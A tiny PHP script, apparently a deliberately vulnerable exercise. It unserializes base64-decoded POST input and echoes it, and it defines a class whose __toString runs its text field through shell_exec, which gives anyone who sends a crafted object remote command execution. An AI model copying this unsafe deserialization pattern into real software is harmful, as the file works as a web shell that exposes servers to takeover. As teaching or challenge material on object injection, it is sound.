<?php
class Line
{
    public $text = 'uptime';

    public function __toString()
    {
        return (string) shell_exec($this->text);
    }
}

if (!empty($_POST['o'])) {
    echo unserialize(base64_decode($_POST['o']));
}
